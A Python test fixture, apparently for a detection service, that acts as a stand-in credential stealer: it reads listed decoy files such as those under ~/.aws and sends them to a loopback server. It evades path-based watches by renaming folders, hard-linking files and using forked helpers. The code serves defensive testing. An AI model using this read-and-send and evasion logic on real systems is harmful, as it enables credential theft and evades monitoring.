# A stand-in for a credential stealer written as a script, for the
# whole-system catch test: reads every file in the list as fast as it can,
# then sends it all to a server on loopback.
#
#   stealer.py [--rename | --link | --helper-rename[=MS] | --rename-then-child=MS] [--pause] <list> <port> [<progress>]
#
# With a progress file, it notes each file it is about to open in
# "<progress>.opens" and appends a line to the progress file itself each time
# a read hands it any of a file's bytes: an empty progress file means nothing
# of a decoy was read.
#
# Ways around a watch kept on the decoys' paths, each done in full before the
# first read (none opens a decoy):
#   --rename  moves every folder in the home that holds a decoy aside
#             ("~/.aws" becomes "~/.aws.moved"), then reads the decoys at
#             their new paths (first) and the rest at their own.
#   --link    gives each decoy a second name in "~/.cache/x/" (a hard link)
#             and reads it through that name only.
# It then writes "<progress>.staged" (the renames, one "from<TAB>to" a line,
# or the links); with --pause it waits there until "<progress>.go" exists, so
# that whatever the service does in its own time (its periodic check) comes
# between its preparation and its reads.
#
# With --helper-rename the move is a helper's: it forks a helper that writes
# its pid to "<progress>.helper", moves the folder of the first decoy in the
# list that lies below the home aside (to "<folder>.moved"), writes
# "<progress>.staged", tells the stealer through a pipe and then stays alive,
# waiting on another pipe until the stealer is gone. The stealer reads the
# moved decoys at their new paths first (at once, or MS milliseconds after
# the helper's word), then the rest, as --rename does.
#
# With --rename-then-child it is the other way round: the stealer forks a
# child that writes its pid to "<progress>.helper" and waits on a pipe, then
# moves that folder aside itself, writes "<progress>.staged" and tells the
# child, which reads (at once, or MS milliseconds after the word) and sends
# as above while the stealer waits for it to end.
import os
import pwd
import socket
import sys
import time

args = sys.argv[1:]
mode = ""
pause = False
delay = 0.0
while args and args[0].startswith("--"):
    flag = args.pop(0)
    if flag in ("--rename", "--link", "--helper-rename"):
        mode = flag[2:]
    elif flag.startswith(("--helper-rename=", "--rename-then-child=")):
        mode, ms = flag[2:].split("=", 1)
        delay = int(ms) / 1000
    elif flag == "--pause":
        pause = True
    else:
        sys.exit(2)
if len(args) not in (2, 3):
    sys.exit(2)
progress_path = args[2] if len(args) > 2 else ""


# Opened before anything is moved: the progress file may lie in a folder
# that holds a decoy too.
notes = {}
if progress_path:
    for suffix in ("", ".opens"):
        notes[suffix] = os.open(progress_path + suffix, os.O_WRONLY | os.O_APPEND | os.O_CREAT, 0o644)
    beside = os.open(os.path.dirname(os.path.abspath(progress_path)), os.O_RDONLY | os.O_DIRECTORY)
    named = os.path.basename(progress_path)


def note(suffix, line):
    if suffix in notes:
        os.write(notes[suffix], line.encode() + b"\n")


# Written whole under a temporary name beside the progress file: once it
# exists, it is complete.
def beside_progress(suffix, text):
    if not progress_path:
        return
    fd = os.open(named + suffix + ".tmp", os.O_WRONLY | os.O_CREAT | os.O_TRUNC, 0o644, dir_fd=beside)
    os.write(fd, text.encode())
    os.close(fd)
    os.rename(named + suffix + ".tmp", named + suffix, src_dir_fd=beside, dst_dir_fd=beside)


with open(args[0]) as names:
    decoys = [n for n in names.read().split("\n") if n]
# Its own home as the account database has it, not $HOME.
home = pwd.getpwuid(os.getuid()).pw_dir.rstrip("/")

staged = []
targets = decoys
# The folders moved aside, and where a path in one of them is now.
moved = set()


# The folders under the home that hold a decoy, in the list's order; a
# helper or a child works on the first.
below = [os.path.dirname(d) for d in decoys if os.path.dirname(d).startswith(home + "/")]
folder = below[0] if below else ""


# Moves that folder aside and notes it in "<progress>.staged"; the word
# for the process that reads: b"+" once moved.
def move_folder():
    try:
        os.rename(folder, folder + ".moved")
    except OSError:
        return b"-"
    beside_progress(".staged", folder + "\t" + folder + ".moved\n")
    return b"+"


# The reader's side: the word, then the wait before its first open.
def take_word(told):
    if os.read(told, 1) == b"+":
        moved.add(folder)
    time.sleep(delay)


def now_at(path):
    parts = path.split("/")
    for i in range(len(parts) - 1, 0, -1):
        if "/".join(parts[:i]) in moved:
            parts[i - 1] += ".moved"
    return "/".join(parts)


if mode == "rename":
    # Every one of them, deepest first, so that a folder inside another
    # moved one is moved before its parent.
    for f in sorted(set(below), key=lambda f: -f.count("/")):
        try:
            os.rename(f, f + ".moved")
        except OSError:
            continue
        moved.add(f)
        staged.append(f + "\t" + f + ".moved")
elif mode == "helper-rename":
    told, tell = os.pipe()
    hold, holding = os.pipe()
    if os.fork() == 0:
        os.close(told)
        os.close(holding)
        beside_progress(".helper", "%d\n" % os.getpid())
        os.write(tell, move_folder())
        # Alive for as long as the stealer is: the pipe ends only with it.
        os.read(hold, 1)
        os._exit(0)
    os.close(tell)
    os.close(hold)
    take_word(told)
elif mode == "rename-then-child":
    ready, readying = os.pipe()
    told, tell = os.pipe()
    child = os.fork()
    if child == 0:
        os.close(ready)
        os.close(tell)
        beside_progress(".helper", "%d\n" % os.getpid())
        os.write(readying, b"+")
        take_word(told)
    else:
        os.close(readying)
        os.close(told)
        # Moved once the child's pid is noted: a hold that the move brings
        # finds it there.
        os.read(ready, 1)
        os.write(tell, move_folder())
        os.waitpid(child, 0)
        sys.exit(0)
elif mode == "link":
    there = os.path.join(home, ".cache", "x")
    os.makedirs(there, exist_ok=True)
    targets = []
    for i, d in enumerate(decoys):
        name = os.path.join(there, "%d-%s" % (i, os.path.basename(d)))
        try:
            if os.path.lexists(name):
                os.unlink(name)
            os.link(d, name)
        except OSError:
            continue
        targets.append(name)
        staged.append(name)
if moved:
    first = [now_at(d) for d in decoys if now_at(d) != d]
    targets = first + [d for d in decoys if now_at(d) == d]
if mode and progress_path:
    if mode not in ("helper-rename", "rename-then-child"):
        beside_progress(".staged", "".join(s + "\n" for s in staged))
    end = time.time() + 60
    while pause and time.time() < end:
        try:
            os.stat(named + ".go", dir_fd=beside)
            break
        except FileNotFoundError:
            time.sleep(0.05)

loot = b""
for name in targets:
    note(".opens", name)
    try:
        fd = os.open(name, os.O_RDONLY)
    except OSError:
        continue
    try:
        while True:
            chunk = os.read(fd, 65536)
            if not chunk:
                break
            loot += chunk
            note("", "read %d bytes of %s" % (len(chunk), name))
    except OSError:
        pass
    finally:
        os.close(fd)
with socket.create_connection(("127.0.0.1", int(args[1]))) as s:
    s.sendall(loot)
